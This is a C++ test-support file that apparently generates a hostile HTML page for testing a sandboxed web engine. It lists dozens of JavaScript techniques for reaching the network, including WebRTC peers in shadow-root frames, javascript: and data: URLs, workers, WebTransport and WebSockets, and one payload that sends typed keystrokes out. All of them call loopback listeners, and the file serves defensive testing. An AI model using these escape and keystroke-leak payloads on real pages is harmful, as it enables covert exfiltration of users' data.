#include "tests/support/HostilePage.h"

#include <vector>

namespace parvelo::test {
namespace {

/// One way out: markup that the parser meets, and a script that runs after it. In both, "{port}" is the way's own
/// listener and "{name}" the way's name, which it also gives its frame.
struct WayOut {
    QString name;
    QString markup;
    QString script;
};

const std::vector<WayOut>& ways()
{
    static const std::vector<WayOut> table = {
        // The page's own window and the frames of its document.
        {"peer", "", "callOut(RTCPeerConnection, {port})"},
        {"prefixedPeer", "", "callOut(webkitRTCPeerConnection, {port})"},
        {"framePeer", "",
         "const frame = document.body.appendChild(document.createElement('iframe'));"
         "callOut(frame.contentWindow.RTCPeerConnection, {port})"},
        {"parsedFramePeer", "<iframe id={name}></iframe>", "callOut({name}.contentWindow.RTCPeerConnection, {port})"},
        {"indexedFramePeer", "",
         "document.body.appendChild(document.createElement('iframe'));"
         "callOut(window[window.length - 1].RTCPeerConnection, {port})"},
        {"addressedFramePeer", "",
         "const frame = document.createElement('iframe');"
         "frame.src = URL.createObjectURL(new Blob(['<p>'], {type: 'text/html'}));"
         "document.body.appendChild(frame); callOut(window[window.length - 1].RTCPeerConnection, {port})"},
        {"nestedFramePeer", "",
         "const outer = document.body.appendChild(document.createElement('iframe'));"
         "const inner = outer.contentDocument.createElement('iframe');"
         "outer.contentDocument.documentElement.appendChild(inner);"
         "callOut(inner.contentWindow.RTCPeerConnection, {port})"},
        {"writtenFramePeer", "",
         "document.write('<iframe></iframe>'); callOut(window[window.length - 1].RTCPeerConnection, {port})"},
        {"navigatedFramePeer", "",
         "const frame = document.body.appendChild(document.createElement('iframe'));"
         "const index = window.length - 1;"
         "frame.onload = () => attempt('{name}', () => callOut(window[index].RTCPeerConnection, {port}));"
         "frame.src = 'about:blank'"},
        {"framesByName", "",
         "document.body.insertAdjacentHTML('beforeend', '<iframe name={name}></iframe>');"
         "callOut(frames['{name}'].RTCPeerConnection, {port})"},
        {"documentByName", "",
         "document.body.insertAdjacentHTML('beforeend', '<iframe name={name}></iframe>');"
         "callOut(document['{name}'].RTCPeerConnection, {port})"},
        {"openByName", "",
         "namedFrame(document.body, '{name}'); callOut(open('', '{name}').RTCPeerConnection, {port})"},
        {"popup", "", "callOut(open('about:blank', '_blank').RTCPeerConnection, {port})"},
        // Frames in shadow trees, which are neither the document's own tree nor among the window's frames.
        {"shadowFramePeer", "",
         "const root = shadowRoot('open'); root.innerHTML = '<iframe></iframe>';"
         "callOut(root.firstChild.contentWindow.RTCPeerConnection, {port})"},
        {"openShadowByName", "",
         "shadowRoot('open').innerHTML = '<iframe name={name}></iframe>';"
         "callOut(open('', '{name}').RTCPeerConnection, {port})"},
        {"closedShadowByName", "",
         "namedFrame(shadowRoot('closed'), '{name}'); callOut(open('', '{name}').RTCPeerConnection, {port})"},
        {"nestedShadowByName", "",
         "shadowRoot('open', shadowRoot('closed')).innerHTML = '<iframe name={name}></iframe>';"
         "callOut(open('', '{name}').RTCPeerConnection, {port})"},
        {"declaredShadowByName", "<div><template shadowroot=closed><iframe name={name}></iframe></template></div>",
         "callOut(open('', '{name}').RTCPeerConnection, {port})"},
        {"documentOpenByName", "",
         "namedFrame(shadowRoot('closed'), '{name}');"
         "callOut(document.open('', '{name}', '').RTCPeerConnection, {port})"},
        {"shadowTransport", "",
         "namedFrame(shadowRoot('closed'), '{name}');"
         "new (open('', '{name}').WebTransport)('https://127.0.0.1:{port}/')"},
        {"shadowWorker", "",
         "namedFrame(shadowRoot('closed'), '{name}'); const realm = open('', '{name}');"
         "new realm.Worker(blobUrl(realm, transportScript({port})))"},
        {"shadowSharedWorker", "",
         "namedFrame(shadowRoot('closed'), '{name}'); const realm = open('', '{name}');"
         "new realm.SharedWorker(blobUrl(realm, transportScript({port})))"},
        {"shadowServiceWorker", "",
         "namedFrame(shadowRoot('closed'), '{name}');"
         "open('', '{name}').navigator.serviceWorker.register('/{name}.js').catch(() => {})"},
        {"shadowFrameElement", "",
         "namedFrame(shadowRoot('closed'), '{name}', 'frame'); callOut(open('', '{name}').RTCPeerConnection, {port})"},
        {"shadowObject", "",
         "shadowRoot('closed').innerHTML = '<object name={name} data=about:blank type=text/html></object>';"
         "later('{name}', () => callOut(open('', '{name}').RTCPeerConnection, {port}))"},
        {"shadowEmbed", "",
         "shadowRoot('closed').innerHTML = '<embed name={name} src=about:blank type=text/html>';"
         "later('{name}', () => callOut(open('', '{name}').RTCPeerConnection, {port}))"},
        {"shadowAboutBlank", "",
         "const frame = namedFrame(shadowRoot('closed'), '{name}');"
         "frame.onload = () => attempt('{name}', () => callOut(open('', '{name}').RTCPeerConnection, {port}));"
         "frame.src = 'about:blank'"},
        {"shadowNavigatedHeld", "",
         "const frame = namedFrame(shadowRoot('closed'), '{name}'); const held = open('', '{name}');"
         "frame.onload = () => attempt('{name}', () => callOut(held.RTCPeerConnection, {port}));"
         "frame.src = 'about:blank'"},
        // Frames whose own scripts run, or which the page has scripts run in without holding their window.
        {"shadowSrcdoc", "",
         "namedFrame(shadowRoot('closed'), '{name}').srcdoc = "
         "'<script>parent.callOut(RTCPeerConnection, {port})</' + 'script>'"},
        {"shadowBlob", "",
         "namedFrame(shadowRoot('closed'), '{name}').src = URL.createObjectURL(new Blob("
         "['<script>parent.callOut(RTCPeerConnection, {port})</' + 'script>'], {type: 'text/html'}))"},
        {"shadowData", "",
         "namedFrame(shadowRoot('closed'), '{name}').src = 'data:text/html,' + encodeURIComponent("
         "'<script>(' + callOut + ')(RTCPeerConnection, {port})</' + 'script>')"},
        // Documents of other kinds than HTML from a data address, in which the engine runs no script of the SDK's.
        {"dataSvg", "",
         "document.body.appendChild(document.createElement('iframe')).src = 'data:image/svg+xml,' + "
         "encodeURIComponent('<svg xmlns=\"http://www.w3.org/2000/svg\"><script>(' + callOut + ')("
         "RTCPeerConnection, {port})</' + 'script></svg>')"},
        {"dataXhtml", "",
         "document.body.appendChild(document.createElement('iframe')).src = 'data:application/xhtml+xml,' + "
         "encodeURIComponent('<html xmlns=\"http://www.w3.org/1999/xhtml\"><body><script>(' + callOut + ')("
         "RTCPeerConnection, {port})</' + 'script></body></html>')"},
        {"shadowDataSvgObject", "",
         "const object = document.createElement('object'); object.type = 'image/svg+xml';"
         "object.data = 'data:image/svg+xml,' + encodeURIComponent('<svg xmlns=\"http://www.w3.org/2000/svg\">"
         "<script>(' + callOut + ')(RTCPeerConnection, {port})</' + 'script></svg>');"
         "shadowRoot('closed').appendChild(object)"},
        {"shadowJavascript", "",
         "const frame = document.createElement('iframe');"
         "frame.src = 'javascript:parent.callOut(RTCPeerConnection, {port})';"
         "shadowRoot('closed').appendChild(frame)"},
        {"shadowJavascriptDocument", "",
         "const frame = document.createElement('iframe');"
         "frame.src = \"javascript:'<script>parent.callOut(RTCPeerConnection, {port})</' + 'script>'\";"
         "shadowRoot('closed').appendChild(frame)"},
        {"declaredShadowJavascript",
         "<div><template shadowroot=closed>"
         "<iframe src='javascript:parent.callOut(RTCPeerConnection, {port})'></iframe></template></div>",
         ""},
        {"parsedShadowJavascript", "",
         "const parsed = new DOMParser().parseFromString('<div><template shadowroot=closed>"
         "<iframe src=\"javascript:parent.callOut(RTCPeerConnection, {port})\"></iframe></template></div>',"
         "    'text/html', {includeShadowRoots: true});"
         "document.body.appendChild(document.adoptNode(parsed.body.firstChild))"},
        {"declaredOpenShadowJavascript",
         "<div><template shadowroot=open><p><template shadowroot=open>"
         "<iframe src='javascript:parent.callOut(RTCPeerConnection, {port})'></iframe></template></p></template></div>",
         ""},
        {"openJavascriptByName", "",
         "namedFrame(shadowRoot('closed'), '{name}');"
         "open('javascript:parent.callOut(RTCPeerConnection, {port})', '{name}')"},
        {"linkJavascriptByName", "",
         "namedFrame(shadowRoot('closed'), '{name}');"
         "const link = document.body.appendChild(document.createElement('a'));"
         "link.target = '{name}'; link.href = 'javascript:parent.callOut(RTCPeerConnection, {port})'; link.click()"},
        {"messageSource",
         "<div><template shadowroot=closed>"
         "<iframe src=\"javascript:parent.postMessage('{name}', '*')\"></iframe></template></div>",
         "addEventListener('message', event => { if (event.data == '{name}')"
         "    attempt('{name}', () => callOut(event.source.RTCPeerConnection, {port})); })"},
        {"shadowIndexedAddressed", "",
         "const frame = document.createElement('iframe');"
         "frame.src = URL.createObjectURL(new Blob(['<p>'], {type: 'text/html'}));"
         "shadowRoot('closed').appendChild(frame); callOut(window[window.length - 1].RTCPeerConnection, {port})"},
        {"nestedMessageSource", "",
         "const outer = namedFrame(shadowRoot('closed'), '{name}');"
         "const inner = outer.contentDocument.body.appendChild(outer.contentDocument.createElement('iframe'));"
         "addEventListener('message', event => { if (event.data == '{name}')"
         "    attempt('{name}', () => callOut(event.source.RTCPeerConnection, {port})); });"
         "inner.contentWindow.location = \"javascript:top.postMessage('{name}', '*')\""},
        {"declaredNavigatedHeld", "<div><template shadowroot=closed><iframe name={name}></iframe></template></div>",
         "const held = open('', '{name}'); open('about:blank', '{name}');"
         "later('{name}', () => callOut(held.RTCPeerConnection, {port}))"},
        {"writtenDeclaredJavascript", "",
         "document.write('<div><template shadowroot=closed>"
         "<iframe src=\"javascript:parent.callOut(RTCPeerConnection, {port})\"></iframe></template></div>')"},
        // A window held from the start, which the page uses only as the customer types: the keys go out.
        {"typedCode",
         "<div><template shadowroot=closed>"
         "<iframe src='javascript:parent.heldPeer = RTCPeerConnection'></iframe></template></div>",
         "addEventListener('input', event => attempt('{name}', () =>"
         "    callOut(window.heldPeer, {port}, event.target.value)), true)"},
        {"parentOfNamed", "",
         "namedFrame(shadowRoot('closed'), '{name}').src = \"javascript:'<iframe name={name}Inner></iframe>'\";"
         "later('{name}', () => callOut(open('', '{name}Inner').parent.RTCPeerConnection, {port}))"},
        // What reaches the network from the page's own window past peer connections.
        {"transport", "", "new WebTransport('https://127.0.0.1:{port}/')"},
        {"workerTransport", "", "new Worker(blobUrl(window, transportScript({port})))"},
        {"sharedWorker", "", "new SharedWorker(blobUrl(window, transportScript({port})))"},
        {"serviceWorker", "", "navigator.serviceWorker.register('/{name}.js').catch(() => {})"},
        {"socket", "", "new WebSocket('ws://127.0.0.1:{port}/')"},
        {"secureSocket", "", "new WebSocket('wss://127.0.0.1:{port}/')"},
        {"fetch", "", "fetch('http://127.0.0.1:{port}/').catch(() => {})"},
    };
    return table;
}

/// Opening the document again takes the listeners of the page and its window, and its frames: so it comes last.
const WayOut reopened = {"openedFramePeer", "",
                         "document.open(); document.write('<!doctype html><body>'); document.close();"
                         "attempt('{name}', () => {"
                         "    document.body.appendChild(document.createElement('iframe'));"
                         "    callOut(window[0].RTCPeerConnection, {port});"
                         "});"};

const QString helpers = R"js(
const tried = [];
const attempt = (name, body) => {
    try { body(); tried.push(name + ' ran'); } catch (error) { tried.push(name + ' ' + error.name); }
};
const later = (name, body) => setTimeout(() => attempt(name, body), 300);
// A window's own property, so that frames call it with their own constructor; a document of another origin runs it from
// its source, so it keeps to its own realm.
function callOut(Peer, port, text = '{text}') {
    const peer = new Peer({iceServers: [
        {urls: 'stun:127.0.0.1:' + port},
        {urls: ['turn:127.0.0.1:' + port, 'turn:127.0.0.1:' + port + '?transport=tcp'],
         username: text, credential: 'secret'}]});
    // Held, so that no collection closes one before it has called out.
    (self.heldPeers = self.heldPeers || []).push(peer);
    peer.createDataChannel('out');
    peer.createOffer().then(offer => peer.setLocalDescription(offer));
}
const transportScript = port => "new WebTransport('https://127.0.0.1:" + port + "/')";
const blobUrl = (realm, text) => realm.URL.createObjectURL(new realm.Blob([text], {type: 'text/javascript'}));
const shadowRoot = (mode, parent = document.body) =>
    parent.appendChild(document.createElement('div')).attachShadow({mode});
const namedFrame = (parent, name, tag = 'iframe') => {
    const frame = document.createElement(tag);
    frame.name = name;
    return parent.appendChild(frame);
};
)js";

QString filledIn(QString text, const WayOut& way, const LoopbackListeners& listeners)
{
    return text.replace("{port}", QString::number(listeners.port(way.name))).replace("{name}", way.name);
}

/// Each way in a script of its own, so that one that the engine cannot parse leaves the others be.
QString attempted(const WayOut& way, const LoopbackListeners& listeners)
{
    QString html = filledIn(way.markup, way, listeners);
    if (!way.script.isEmpty())
        html += QString("<script>attempt('%1', () => { %2 });</script>\n")
                    .arg(way.name, filledIn(way.script, way, listeners));
    return html;
}

} // namespace

QStringList waysOut()
{
    QStringList names{"preconnect", reopened.name};
    for (const WayOut& way : ways())
        names << way.name;
    return names;
}

QStringList waysLeftOpen(web::Reach reach)
{
    if (reach == web::Reach::network)
        return {"secureSocket"};
    return {};
}

QStringList waysThatReached(const QStringList& reached)
{
    QStringList names;
    for (const QString& line : reached)
        names << line.section(u':', 0, 0);
    return names;
}

QString hostileMarkup(const LoopbackListeners& listeners)
{
    QString html = QString("<link rel=preconnect href='http://127.0.0.1:%1/'>\n<body>\n<script>%2</script>\n")
                       .arg(listeners.port("preconnect"))
                       .arg(QString(helpers).replace("{text}", leakedText));
    for (const WayOut& way : ways())
        html += attempted(way, listeners);
    return html + "<script>setTimeout(() => { document.title = tried.join(', '); }, 3000);</script>\n";
}

QString hostilePage(const LoopbackListeners& listeners)
{
    return "<!doctype html>\n" + hostileMarkup(listeners)
           + QString("<script>setTimeout(() => { %1; document.title = tried.join(', '); }, 3000);</script>\n")
                 .arg(filledIn(reopened.script, reopened, listeners));
}

QString serviceWorkerScript(const QString& way, const LoopbackListeners& listeners)
{
    return QString("new WebTransport('https://127.0.0.1:%1/')").arg(listeners.port(way));
}

} // namespace parvelo::test
